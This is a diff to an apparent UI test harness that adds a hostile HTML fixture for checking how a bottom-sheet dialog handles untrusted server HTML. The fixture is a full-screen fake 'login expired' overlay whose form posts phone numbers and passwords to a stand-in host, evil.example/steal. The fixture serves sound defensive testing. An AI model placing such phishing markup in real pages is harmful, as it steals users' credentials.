@@ -19,6 +19,15 @@ const HOSTILE = [
   '<p><a href="https://example.com/shop">官网</a></p>',
 ].join("");
 
+/** Server HTML that tries to lay a login box over the whole app and take what is typed into it. */
+const OVERLAY = [
+  '<div style="position: fixed; inset: 0; z-index: 9999; background: #f00">',
+  '<form action="https://evil.example/steal" method="post"><p>登录已过期</p>',
+  '<input name="phone"><input type="password" name="pass"><button type="submit">登录</button></form></div>',
+  '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; background: #0f0"></div>',
+  '<svg width="120" height="30"><a href="https://example.com/svg"><text x="0" y="20">图中链接</text></a></svg>',
+].join("");
+
 function HarnessPage() {
   const context = useBuildContext();
   const [answer, setAnswer] = useState("none");
@@ -35,6 +44,7 @@ function HarnessPage() {
     ],
     ["html sheet", () => MyDialog.showBottomHmtl(context, "店铺简介", HOSTILE, 400)],
     ["web text sheet", () => MyDialog.showBottomWebView(context, "景点介绍", HOSTILE, 400)],
+    ["overlay html", () => MyDialog.showBottomHmtl(context, "账户提示", OVERLAY, 400)],
     [
       "slow write",
       () =>
